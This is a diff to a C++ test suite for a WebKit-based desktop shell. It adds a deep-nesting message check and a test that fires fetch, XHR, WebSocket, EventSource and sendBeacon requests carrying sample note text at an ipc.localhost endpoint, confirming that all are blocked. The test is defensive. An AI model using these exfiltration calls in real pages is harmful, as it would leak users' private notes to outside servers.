@@ -12,6 +12,7 @@
 #include "platform/shell/invocation.hpp"
 #include "support/fake_mics.hpp"
 #include "support/fake_recording.hpp"
+#include "support/loopback_listener.hpp"
 
 namespace {
 
@@ -137,6 +138,9 @@ TEST_F(Shell, MalformedOrForeignMessagesRunNothing) {
       {"window.core.invoke('quit_now', {x: '\\ud800'})", platform::shell::malformed_message},
       {"window.core.invoke('quit_now', {x: 'a\\udc00b'})", platform::shell::malformed_message},
       {"window.core.invoke('quit_now', {x: 10n})", ""},  // not serialisable: refused in the page
+      // Bounded before it is parsed (the size cap is tested without WebKit).
+      {"window.core.invoke('quit_now', {x: JSON.parse('['.repeat(20) + ']'.repeat(20))})",
+       platform::shell::deep_message},
   };
   for (const Bridged& row : bridged) {
     Json answer = invoke(row.call);
@@ -233,6 +237,48 @@ TEST_F(Shell, ThePolicyBlocksInlineScriptAndStyle) {
   EXPECT_EQ(result["ran"], false);
   EXPECT_NE(result["color"], "rgb(1, 2, 3)");
   EXPECT_FALSE(result["violations"].empty());
+}
+
+// GLib resolves every *.localhost name to loopback itself, so a host of that
+// kind in the policy would let a page post note text to a local web server.
+TEST_F(Shell, APageReachesNoServerOnLoopback) {
+  auto listener = support::LoopbackListener::open(80);
+  if (!listener) GTEST_SKIP() << listener.error() << " (binding port 80 needs root)";
+  start();
+  // Every way a page sends data, each given three seconds to get through.
+  const std::string attempts = R"(
+      const url = 'http://ipc.localhost/leak', note = 'Assessment: BP 120/80';
+      const settle = (attempt) => Promise.race([
+        new Promise(attempt).then(() => 'reached', () => 'refused'),
+        new Promise((resolve) => setTimeout(() => resolve('no answer'), 3000))]);
+      const [fetched, xhr, socket, events] = await Promise.all([
+        settle((ok, no) => fetch(url, {method: 'POST', body: note, mode: 'no-cors'}).then(ok, no)),
+        settle((ok, no) => {
+          const request = new XMLHttpRequest();
+          request.open('POST', url);
+          request.onload = ok;
+          request.onerror = no;
+          request.send(note);
+        }),
+        settle((ok, no) => {
+          const s = new WebSocket('ws://ipc.localhost/leak');
+          s.onopen = ok;
+          s.onerror = no;
+        }),
+        settle((ok, no) => {
+          const s = new EventSource(url);
+          s.onopen = ok;
+          s.onerror = () => { s.close(); no(); };
+        })]);
+      return {fetched, xhr, socket, events, beacon: navigator.sendBeacon(url, note)};)";
+  for (WebKitWebView* view : {harness->main_view(), harness->ves_view()}) {
+    Json tried = gui::eval(view, attempts);
+    EXPECT_EQ(tried["fetched"], "refused") << tried;
+    EXPECT_EQ(tried["xhr"], "refused") << tried;
+  }
+  // A beacon leaves after its call returns.
+  gui::pump_for(1s);
+  EXPECT_EQ((*listener)->heard(), std::vector<std::string>{});
 }
 
 TEST_F(Shell, ClosingMainHidesItAndTheProcessStays) {
